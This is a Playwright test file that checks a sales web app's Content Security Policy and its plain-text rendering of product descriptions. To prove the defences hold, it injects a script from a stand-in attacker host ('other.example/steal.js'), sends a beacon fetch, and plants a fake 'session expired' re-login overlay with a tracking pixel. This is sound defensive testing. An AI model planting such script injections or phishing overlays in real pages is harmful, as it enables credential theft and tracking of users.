import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { setUpBrowser } from './browser.ts';
import { flowBackend } from './flow-backend.ts';
import { skipProductHints } from './product-hints.ts';
import { signInToSalesHome } from './sign-in-by-code.ts';

const b = setUpBrowser();

type Violation = { directive: string; blocked: string };

/** A page that notes each refusal of its content policy, from before the app's own scripts. */
async function watchedPage(): Promise<Page> {
  const page = await b.newPage();
  await page.addInitScript(() => {
    const seen: Violation[] = [];
    (window as unknown as { __violations: Violation[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push({ directive: e.effectiveDirective, blocked: e.blockedURI }),
    );
  });
  return page;
}

/** Each refusal once: the header and the page's meta tag each report what they refuse. */
const violations = async (page: Page) => {
  const seen = await page.evaluate(() => (window as unknown as { __violations: Violation[] }).__violations);
  return [...new Set(seen.map((v) => JSON.stringify(v)))].map((v) => JSON.parse(v) as Violation);
};

describe("the app's content policy", () => {
  it('comes with the served pages, and refuses script the app did not ship', async () => {
    const reply = await fetch(b.appUrl());
    const policy = reply.headers.get('content-security-policy') ?? '';
    for (const directive of [
      "default-src 'self'",
      "script-src 'self'",
      "object-src 'none'",
      "base-uri 'self'",
      "form-action 'self'",
      "img-src 'self' data: blob:",
      "connect-src 'self'",
      "frame-src 'self'",
      "frame-ancestors 'none'",
    ])
      expect(policy).toContain(directive);
    // The web view frames the sales web pages and the partner's site, and nothing else.
    const frames = /frame-src ([^;]*)/.exec(policy)?.[1]?.split(' ');
    expect(frames).toEqual(expect.arrayContaining([flowBackend().secondUrl, flowBackend().thirdUrl]));
    expect(frames).not.toContain('*');
    expect(reply.headers.get('x-content-type-options')).toBe('nosniff');
    expect(reply.headers.get('referrer-policy')).toBe('strict-origin-when-cross-origin');
    // The phone build has no server: the page carries the same policy, less what only a header says.
    const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(await reply.text());
    expect(`${meta?.[1]}; frame-ancestors 'none'`).toBe(policy);

    const page = await watchedPage();
    await signInToSalesHome(page, b.appUrl());
    // The app itself runs within the policy.
    expect(await violations(page)).toEqual([]);

    await page.evaluate(() => {
      const inline = document.createElement('script');
      inline.textContent = 'window.__ran = "inline"';
      document.body.append(inline);
      const foreign = document.createElement('script');
      foreign.src = 'https://other.example/steal.js';
      document.body.append(foreign);
      void fetch('https://other.example/beacon').catch(() => {});
    });
    await expect
      .poll(() => violations(page))
      .toEqual([
        { directive: 'script-src-elem', blocked: 'inline' },
        { directive: 'script-src-elem', blocked: 'https://other.example/steal.js' },
        { directive: 'connect-src', blocked: 'https://other.example/beacon' },
      ]);
    expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran)).toBeUndefined();
    await page.context().close();
  });

  it('draws a product description made to look like the app as plain text, fetching nothing foreign', async () => {
    const shop = 2001;
    const page = await watchedPage();
    await skipProductHints(page);
    const foreign: string[] = [];
    page.on('request', (r) => {
      if (!r.url().startsWith(b.appUrl()) && !/^(data|blob):/.test(r.url())) foreign.push(r.url());
    });
    await page.route('**/hybris/product/detail-by-gt', async (route) => {
      const reply = await route.fetch();
      const body = await reply.json();
      body.data.longDescription =
        '<p>Nước tăng lực.</p><div id="root" class="app-frame" style="position:fixed;inset:0;z-index:99999;' +
        'background:#fff">Phiên đăng nhập hết hạn — <a href="https://other.example/login">Đăng nhập lại</a>' +
        '<img src="https://other.example/pixel.gif?u=1" width="1" height="1"></div>';
      await route.fulfill({ response: reply, json: body });
    });
    await signInToSalesHome(page, b.appUrl());
    const link = `trevik://nuvoquarn/product_recommendation?gt_id=${shop}&merchant_code=MC${shop}`;
    await page.goto(`${b.appUrl()}/?deeplink=${encodeURIComponent(link)}`);
    await page.getByRole('heading', { name: 'Gợi ý cho cửa hàng' }).waitFor();
    await page.getByTestId('product-list').getByRole('button').first().click();
    const sheet = page.getByRole('dialog', { name: 'Chi tiết sản phẩm' });
    const text = sheet.getByText('Phiên đăng nhập hết hạn —');
    await text.waitFor();
    expect(await text.evaluate((el) => getComputedStyle(el).position)).toBe('static');
    expect(await sheet.locator('img[src*="other.example"]').count()).toBe(0);
    expect(foreign).toEqual([]);
    expect(await violations(page)).toEqual([]);
    await page.context().close();
  });
});
